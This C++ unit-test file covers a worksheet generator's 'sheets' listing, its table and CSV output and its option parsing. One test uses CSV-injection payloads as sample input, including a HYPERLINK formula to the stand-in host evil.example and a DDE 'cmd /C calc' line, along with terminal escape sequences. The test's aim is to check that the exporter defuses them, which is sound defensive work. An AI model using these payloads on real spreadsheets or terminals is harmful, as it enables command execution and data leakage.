// SPDX-License-Identifier: MIT
// The `sheets` listing: its options (with the errors make gives for bad
// values), the aligned table and the CSV.
#include "app/sheets_listing.h"

#include <gtest/gtest.h>

#include <optional>
#include <string>
#include <vector>

#include "kinds/kinds.h"

namespace drillsmith {
namespace {

SheetRecord Printed(int64_t id, const char* at, int number, const char* kind, const char* operation,
                    const char* parameters, int count, const char* destination,
                    const char* received_by) {
  SheetRecord r;
  r.id = id;
  r.printed_at = at;
  r.sheet_number = number;
  r.spec.kind = kind;
  r.spec.operation = *OperationOfWord(operation);
  r.parameters = parameters;
  r.spec.count = count;
  r.destination = destination;
  r.received_by = received_by;
  r.finished = true;
  r.origin = "screen";
  r.version = "2.3.0";
  return r;
}

TEST(SheetsTableTest, LinesUpEveryColumnUnderItsHeader) {
  SheetRecord reprint = Printed(130, "2024-09-03 10:00:00", 417, "whole", "add", "digits 3 2", 24,
                                "device", "/dev/usb/lp0");
  reprint.reprint_of = 12;
  SheetRecord cut_short = Printed(9, "2024-09-01 14:00:00", 3, "fraction", "divide", "max 20/15",
                                  12, "queue", "classroom-52");
  cut_short.finished = false;
  // The rules, class and set, the layout and where the keys went.
  reprint.rules = "no-carry";
  reprint.class_name = cut_short.class_name = "5A";
  reprint.set_id = cut_short.set_id = 130;
  reprint.keys_received_by = "keys.pdf";
  SheetRecord pupil = Printed(12, "2024-09-02 08:15:03", 417, "whole", "add", "digits 3 2", 24,
                              "pdf", "sheet-417-whole-addition.pdf");
  pupil.layout = "pupil large";
  pupil.set_id = 12;
  SheetRecord text = Printed(7, "2024-08-30 09:05:00", 0, "decimal", "multiply",
                             "places 2 digits 3 2", 3, "text", "DRILLSMITH.PRN");
  text.set_id = 7;
  const std::vector<SheetRecord> records = {reprint, pupil, cut_short, text};
  // clang-format off
  EXPECT_EQ(SheetsTable(records),
            " id  printed              sheet  kind      operation  parameters           rules     count  class  set  sent to\n"
            "130  2024-09-03 10:00:00  #417   whole     add        digits 3 2           no-carry     24  5A     130  device /dev/usb/lp0 (reprint of id 12) (keys: keys.pdf)\n"
            " 12  2024-09-02 08:15:03  #417   whole     add        digits 3 2                        24          12  pdf sheet-417-whole-addition.pdf (layout pupil large)\n"
            "  9  2024-09-01 14:00:00  #3     fraction  divide     max 20/15                         12  5A     130  queue classroom-52 (cut short)\n"
            "  7  2024-08-30 09:05:00  #0     decimal   multiply   places 2 digits 3 2                3           7  text DRILLSMITH.PRN\n");
  // clang-format on
}

TEST(SheetsTableTest, NoRecordsGiveTheHeaderAlone) {
  EXPECT_EQ(SheetsTable({}),
            "id  printed  sheet  kind  operation  parameters  rules  count  class  set  sent to\n");
}

TEST(SheetsTableTest, CountsCharactersNotBytesAndShowsControlCharactersAsQuestionMarks) {
  // Texts come back from a file anyone may have edited: a tab or a line end
  // must not break the table, and accented letters take one column each.
  const std::vector<SheetRecord> records = {
      Printed(1, "2024-09-02 08:00:00", 5, "entière", "add", "digits\t3 2", 3, "pdf",
              "feuille\n5.pdf"),
      Printed(2, "2024-09-02 09:00:00", 6, "whole", "add", "digits 2 1", 3, "pdf", ""),
      Printed(3, "2024-09-02 10:00:00", 7, "whole", "add", "digits 2 1", 3, "", ""),
  };
  // clang-format off
  EXPECT_EQ(SheetsTable(records),
            "id  printed              sheet  kind     operation  parameters  rules  count  class  set  sent to\n"
            " 1  2024-09-02 08:00:00  #5     entière  add        digits?3 2             3           0  pdf feuille?5.pdf\n"
            " 2  2024-09-02 09:00:00  #6     whole    add        digits 2 1             3           0  pdf\n"
            " 3  2024-09-02 10:00:00  #7     whole    add        digits 2 1             3           0\n");
  // clang-format on
}

TEST(SheetsCsvTest, HasEveryFieldAndQuotesOnlyWhatNeedsIt) {
  SheetRecord plain = Printed(3, "2024-09-02 08:15:03", 417, "whole", "add", "digits 3 2", 24,
                              "pdf", "sheet-417-whole-addition.pdf");
  plain.spec.parameters.first_digits = 3;
  plain.spec.parameters.second_digits = 2;
  plain.spec.seed = 4294967295u;
  plain.origin = "make";
  plain.sheet_sha256 = "0f" + std::string(62, 'a');
  plain.key_sha256 = "";
  SheetRecord odd = Printed(4, "2024-09-03 10:00:00", 12, "fraction", "divide", "max 20/15", 12,
                            "queue", "room \"B\", left\r\nrow");
  odd.spec.parameters.max_denominator = 20;
  odd.spec.parameters.max_numerator = 15;
  odd.spec.seed = 0;
  odd.origin = "reprint";
  odd.reprint_of = 3;
  odd.finished = false;
  odd.version = "2.3.0, test";
  odd.sheet_sha256 = std::string(64, 'b');
  odd.key_sha256 = std::string(64, 'c');

  EXPECT_EQ(SheetsCsv({plain, odd}),
            "id,printed_at,sheet_number,kind,operation,parameters,first_digits,second_digits,"
            "places,max_denominator,max_numerator,problem_count,seed,origin,reprint_of,"
            "destination,received_by,finished,version,sheet_sha256,key_sha256,rules,layout,class,"
            "set_id,keys_received_by\r\n"
            "3,2024-09-02 08:15:03,417,whole,add,digits 3 2,3,2,0,0,0,24,4294967295,make,,pdf,"
            "sheet-417-whole-addition.pdf,true,2.3.0,0f" +
                std::string(62, 'a') +
                ",,,,,0,\r\n"
                "4,2024-09-03 10:00:00,12,fraction,divide,max 20/15,0,0,0,20,15,12,0,reprint,3,"
                "queue,\"room \"\"B\"\", left\r\nrow\",false,\"2.3.0, test\"," +
                std::string(64, 'b') + "," + std::string(64, 'c') + ",,,,0,\r\n");
}

TEST(ParseSheetsArgumentsTest, ReadsTheTermsFilters) {
  const SheetsArgs all = ParseSheetsArguments(
      {"--until", "2024-12-20", "--operation", "divide", "--class", " 5A ", "--set=41"},
      ShippedKinds());
  ASSERT_EQ(all.error, "");
  EXPECT_EQ(all.query.until, "2024-12-20");
  EXPECT_EQ(all.query.operation, "divide");
  EXPECT_EQ(all.query.class_name, "5A");
  EXPECT_EQ(all.query.set, 41);
  const struct {
    std::vector<std::string> args;
    const char* error;
  } kRefused[] = {
      {{"--until", "2024-02-30"}, "--until must be a real calendar date (got 2024-02-30)"},
      {{"--until", "20.12.2024"},
       "--until must be a date written YYYY-MM-DD, e.g. 2024-09-02 (got \"20.12.2024\")"},
      {{"--operation", "times"},
       "--operation must be add, subtract, multiply or divide (got \"times\")"},
      {{"--class", "  "}, "--class needs a name, e.g. 5A"},
      {{"--class", std::string(41, 'x')}, "--class is 41 characters long; at most 40"},
      {{"--class", "5\tA"}, "--class holds a control character"},
      {{"--set", "0"}, "--set needs a record id, a whole number from 1 (got \"0\")"},
      {{"--set", "x"}, "--set needs a record id, a whole number from 1 (got \"x\")"},
  };
  for (const auto& c : kRefused) {
    SCOPED_TRACE(c.args.back());
    EXPECT_EQ(ParseSheetsArguments(c.args, ShippedKinds()).error, c.error);
  }
}

// Texts anyone sharing the journal may have written reach the terminal
// harmless: C1 controls (U+009B is the CSI) and bytes that are not UTF-8
// show as "?" like C0 ones, and a cell is cut to a sane width.
TEST(SheetsTableTest, ShowsC1ControlsAndBytesThatAreNotUtf8AndCutsLongCells) {
  const std::vector<SheetRecord> records = {
      Printed(1, "2024-09-02 08:00:00", 5, "wh\xc2\x9bole", "add", "digits \xff\xfe 2", 3, "pdf",
              "a\x1b]0;title\x07"
              "b\x7f"
              "c"),
      Printed(2, "2024-09-02 09:00:00", 6, std::string(100000, 'k').c_str(), "add", "digits 2 1", 3,
              "pdf", std::string(5000, 'r').c_str()),
  };
  const std::string table = SheetsTable(records);
  EXPECT_NE(table.find("wh?ole"), std::string::npos) << table;
  EXPECT_NE(table.find("digits ?? 2"), std::string::npos) << table;
  EXPECT_NE(table.find("pdf a?]0;title?b?c\n"), std::string::npos) << table;
  for (const char c : table) {
    const auto byte = static_cast<unsigned char>(c);
    ASSERT_TRUE(byte >= 0x20 || c == '\n') << "control byte " << int(byte);
  }
  EXPECT_EQ(table.find("\xc2\x9b"), std::string::npos);
  EXPECT_NE(table.find(std::string(40, 'k') + "..."), std::string::npos);
  EXPECT_EQ(table.find(std::string(41, 'k')), std::string::npos);
  EXPECT_NE(table.find(std::string(200, 'r') + "...\n"), std::string::npos);
  EXPECT_LT(table.size(), 2000u) << "no line is padded to an outside text's length";
}

// Splits a CSV into its rows of fields, undoing the quotes (RFC 4180).
std::vector<std::vector<std::string>> ParseCsv(const std::string& csv) {
  std::vector<std::vector<std::string>> rows(1, std::vector<std::string>(1));
  bool quoted = false;
  for (size_t k = 0; k < csv.size(); ++k) {
    const char c = csv[k];
    if (quoted) {
      if (c == '"' && k + 1 < csv.size() && csv[k + 1] == '"') {
        rows.back().back() += '"';
        ++k;
      } else if (c == '"') {
        quoted = false;
      } else {
        rows.back().back() += c;
      }
    } else if (c == '"') {
      quoted = true;
    } else if (c == ',') {
      rows.back().emplace_back();
    } else if (c == '\r' && k + 1 < csv.size() && csv[k + 1] == '\n') {
      rows.emplace_back(1);
      ++k;
    } else {
      rows.back().back() += c;
    }
  }
  rows.pop_back();  // after the last row's line end
  return rows;
}

// Undoes the CSV's escapes: the program's leading "'", "\\", "\xNN" and "\u00NN".
std::string Unescaped(const std::string& field) {
  std::string text;
  const size_t from = field.starts_with("'") ? 1 : 0;
  for (size_t k = from; k < field.size(); ++k) {
    if (field[k] != '\\') {
      text += field[k];
    } else if (field[k + 1] == '\\') {
      text += '\\';
      ++k;
    } else if (field[k + 1] == 'x') {
      text += static_cast<char>(std::stoi(field.substr(k + 2, 2), nullptr, 16));
      k += 3;
    } else {  // \u00NN: a C1 control, two bytes in UTF-8
      const int code = std::stoi(field.substr(k + 4, 2), nullptr, 16);
      text += static_cast<char>(0xc0 | (code >> 6));
      text += static_cast<char>(0x80 | (code & 0x3f));
      k += 5;
    }
  }
  return text;
}

// A spreadsheet runs no formula from a field, a terminal gets no control
// from a `cat` of the file, and every field still reads back as it was.
TEST(SheetsCsvTest, FieldsAreSafeInASpreadsheetAndOnATerminalAndReadBack) {
  const char* const kTexts[] = {
      "=HYPERLINK(\"http://evil.example/?x\",\"open\")",
      "+1+cmd|' /C calc'!A0",
      "@SUM(1+1)",
      "-2+3",
      "'quoted already",
      "esc\x1b]0;title\x07 tab\t nul",
      "c1 \xc2\x9b"
      "31m and \xff\xfe",
      "back\\slash, \"quotes\" and\r\nline ends\x7f",
      "entière",
  };
  std::vector<SheetRecord> records;
  for (const char* text : kTexts) {
    SheetRecord r = Printed(static_cast<int64_t>(records.size() + 1), "2024-09-02 08:00:00", 5,
                            "whole", "add", "digits 2 1", 3, "text", text);
    records.push_back(r);
  }
  records[5].received_by.push_back('\0');
  const std::string csv = SheetsCsv(records);
  for (const char c : csv) {
    const auto byte = static_cast<unsigned char>(c);
    ASSERT_TRUE(byte >= 0x20 || c == '\r' || c == '\n') << "control byte " << int(byte);
  }
  EXPECT_EQ(csv.find("\xc2\x9b"), std::string::npos);
  const auto rows = ParseCsv(csv);
  ASSERT_EQ(rows.size(), records.size() + 1);
  const size_t received_by = 16;
  ASSERT_EQ(rows[0][received_by], "received_by");
  for (size_t k = 0; k < records.size(); ++k) {
    const std::string& field = rows[k + 1].at(received_by);
    EXPECT_EQ(std::string_view("=+-@").find(field[0]), std::string_view::npos) << field;
    EXPECT_EQ(Unescaped(field), records[k].received_by) << field;
    EXPECT_EQ(rows[k + 1].size(), rows[0].size());
  }
  EXPECT_EQ(rows[1][received_by], "'=HYPERLINK(\"http://evil.example/?x\",\"open\")");
  EXPECT_EQ(rows[9][received_by], "entière") << "letters stay as they are";
}

TEST(SheetsCsvTest, NoRecordsGiveTheHeaderRowAlone) {
  const std::string csv = SheetsCsv({});
  // The first line end is also the last two characters, which proves there is exactly one row and
  // that it is ended.
  EXPECT_EQ(csv.find("\r\n"), csv.size() - 2);
  EXPECT_TRUE(csv.starts_with("id,printed_at,sheet_number,"));
}

TEST(ParseSheetsArgumentsTest, ReadsEachOptionAndRefusesBadValuesAsTyped) {
  const struct {
    std::vector<std::string> args;
    std::optional<int> number;
    std::optional<std::string> since;
    std::optional<std::string> kind;
    bool csv;
    std::string error;
  } kCases[] = {
      {{}, {}, {}, {}, false, ""},
      {{"--number", "417"}, 417, {}, {}, false, ""},
      {{"--number", "0"}, 0, {}, {}, false, ""},
      {{"--number", "999"}, 999, {}, {}, false, ""},
      {{"--number", "007"}, 7, {}, {}, false, ""},
      {{"--number", "5", "--number", "6"}, 6, {}, {}, false, ""},
      {{"--since", "2024-02-29"}, {}, "2024-02-29", {}, false, ""},
      {{"--since", "2000-02-29"}, {}, "2000-02-29", {}, false, ""},
      {{"--since", "2024-12-31"}, {}, "2024-12-31", {}, false, ""},
      {{"--kind", "fraction"}, {}, {}, "fraction", false, ""},
      {{"--csv"}, {}, {}, {}, true, ""},
      // The GNU forms: --opt=value and shortenings that name one option.
      {{"--kind=whole", "--nu=12", "--cs"}, 12, {}, "whole", true, ""},
      {{"--number", "#345"}, 345, {}, {}, false, ""},
      {{"--number=# 7"}, 7, {}, {}, false, ""},
      {{"--number", "#"}, {}, {}, {}, false, "--number needs a whole number (got \"#\")"},
      {{"--number", "#1000"}, {}, {}, {}, false, "--number must be 0 to 999 (got #1000)"},
      {{"--si", "2024-09-01"}, {}, "2024-09-01", {}, false, ""},
      {{"--kind", "whole", "--csv", "--since", "2024-09-01", "--number", "12"},
       12,
       "2024-09-01",
       "whole",
       true,
       ""},
      {{"--number", "1000"}, {}, {}, {}, false, "--number must be 0 to 999 (got 1000)"},
      {{"--number", "-1"}, {}, {}, {}, false, "--number must be 0 to 999 (got -1)"},
      {{"--number", "99999999999999999999"},
       {},
       {},
       {},
       false,
       "--number must be 0 to 999 (got 99999999999999999999)"},
      {{"--number", "4.5"}, {}, {}, {}, false, "--number needs a whole number (got \"4.5\")"},
      {{"--number", "+5"}, {}, {}, {}, false, "--number needs a whole number (got \"+5\")"},
      {{"--number", ""}, {}, {}, {}, false, "--number needs a whole number (got \"\")"},
      {{"--number"}, {}, {}, {}, false, "--number needs a value"},
      {{"--number", "--csv"}, {}, {}, {}, false, "--number needs a value"},
      {{"--since", "2023-02-29"},
       {},
       {},
       {},
       false,
       "--since must be a real calendar date (got 2023-02-29)"},
      {{"--since", "1900-02-29"},
       {},
       {},
       {},
       false,
       "--since must be a real calendar date (got 1900-02-29)"},
      {{"--since", "2024-04-31"},
       {},
       {},
       {},
       false,
       "--since must be a real calendar date (got 2024-04-31)"},
      {{"--since", "2024-13-01"},
       {},
       {},
       {},
       false,
       "--since must be a real calendar date (got 2024-13-01)"},
      {{"--since", "2024-00-10"},
       {},
       {},
       {},
       false,
       "--since must be a real calendar date (got 2024-00-10)"},
      {{"--since", "2024-01-00"},
       {},
       {},
       {},
       false,
       "--since must be a real calendar date (got 2024-01-00)"},
      {{"--since", "2024-9-2"},
       {},
       {},
       {},
       false,
       "--since must be a date written YYYY-MM-DD, e.g. 2024-09-02 (got \"2024-9-2\")"},
      {{"--since", "02/09/2024"},
       {},
       {},
       {},
       false,
       "--since must be a date written YYYY-MM-DD, e.g. 2024-09-02 (got \"02/09/2024\")"},
      {{"--since", "2024-09-02 08:00"},
       {},
       {},
       {},
       false,
       "--since must be a date written YYYY-MM-DD, e.g. 2024-09-02 (got \"2024-09-02 08:00\")"},
      {{"--since"}, {}, {}, {}, false, "--since needs a value: a date written YYYY-MM-DD"},
      {{"--kind", "wholes"},
       {},
       {},
       {},
       false,
       "--kind must be whole, integer, decimal or fraction (got \"wholes\")"},
      {{"--kind", "Whole"},
       {},
       {},
       {},
       false,
       "--kind must be whole, integer, decimal or fraction (got \"Whole\")"},
      {{"--kind"}, {}, {}, {}, false, "--kind needs a value: whole, integer, decimal or fraction"},
      {{"--key"}, {}, {}, {}, false, "unknown option \"--key\""},
      {{"-n", "5"}, {}, {}, {}, false, "unknown option \"-n\""},
      {{"417"}, {}, {}, {}, false, "unexpected argument \"417\""},
  };
  for (const auto& c : kCases) {
    std::string typed;
    for (const std::string& arg : c.args) typed += " " + arg;
    SCOPED_TRACE("sheets" + typed);
    const SheetsArgs parsed = ParseSheetsArguments(c.args, ShippedKinds());
    EXPECT_EQ(parsed.error, c.error);
    if (!c.error.empty()) continue;
    EXPECT_EQ(parsed.query.number, c.number);
    EXPECT_EQ(parsed.query.since, c.since);
    EXPECT_EQ(parsed.query.kind, c.kind);
    EXPECT_EQ(parsed.query.id, std::nullopt);
    EXPECT_EQ(parsed.csv, c.csv);
  }
}

}  // namespace
}  // namespace drillsmith
